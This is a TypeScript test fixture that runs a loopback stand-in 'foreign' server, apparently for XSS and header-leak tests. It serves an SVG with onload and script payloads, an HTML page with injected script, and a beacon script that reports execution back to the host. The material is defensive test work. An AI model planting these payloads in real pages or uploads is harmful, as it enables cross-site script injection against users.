/**
 * A stand-in for somebody else's web server on the loopback (another port, so another origin):
 * it serves the files a hostile post points at, allows cross-origin reads of all of them (the
 * worst case), and records every request, so a journey can tell whether the identity header ever
 * reached it and whether any planted script phoned home (`/ran?v=<vector>`).
 */
import { readFileSync } from 'node:fs';
import { createServer, type IncomingHttpHeaders } from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';

export interface ForeignRequest {
  method: string;
  path: string;
  headers: IncomingHttpHeaders;
}

export interface ForeignHost {
  origin: string;
  requests: ForeignRequest[];
  /** the vector names reported by scripts that ran */
  ran(): string[];
  close(): Promise<void>;
}

const VIDEO = readFileSync(path.join(__dirname, '..', '..', 'server', 'seed', 'media', 'sample.mp4'));
// A 1×1 PNG.
const PICTURE = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64');

/** Script text that marks the window it runs in and reports the run to the foreign host. */
export function flagScript(origin: string, vector: string): string {
  return `window.__xss=(window.__xss||0)+1;(new Image).src=\`${origin}/ran?v=${vector}\``;
}

export async function startForeignHost(): Promise<ForeignHost> {
  const requests: ForeignRequest[] = [];
  let origin = '';
  const files = (): Record<string, { type: string; body: Buffer | string }> => ({
    '/x.svg': {
      type: 'image/svg+xml',
      body: `<svg xmlns="http://www.w3.org/2000/svg" onload="${flagScript(origin, 'svg-onload')}"><script>${flagScript(origin, 'svg-script')}</script><rect width="10" height="10"/></svg>`,
    },
    '/page.html': { type: 'text/html', body: `<!DOCTYPE html><p>foreign page</p><script>${flagScript(origin, 'foreign-page')}</script>` },
    '/plain.txt': { type: 'text/plain', body: 'a foreign text' },
    '/pic.png': { type: 'image/png', body: PICTURE },
    '/v.mp4': { type: 'video/mp4', body: VIDEO },
  });
  const server = createServer((request, response) => {
    const url = new URL(request.url ?? '/', 'http://foreign');
    requests.push({ method: request.method ?? 'GET', path: url.pathname + url.search, headers: request.headers });
    response.setHeader('Access-Control-Allow-Origin', '*');
    response.setHeader('Access-Control-Allow-Headers', '*, cognito-authorization, authorization');
    response.setHeader('Access-Control-Allow-Methods', 'GET, HEAD, OPTIONS');
    if (request.method === 'OPTIONS') return void response.writeHead(204).end();
    const file = files()[url.pathname];
    if (!file) return void response.writeHead(url.pathname === '/ran' ? 204 : 404).end();
    response.writeHead(200, { 'Content-Type': file.type, 'Content-Length': Buffer.byteLength(file.body) }).end(file.body);
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  origin = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return {
    origin,
    requests,
    ran: () => requests.filter((request) => request.path.startsWith('/ran')).map((request) => new URL(request.path, origin).searchParams.get('v') ?? ''),
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}
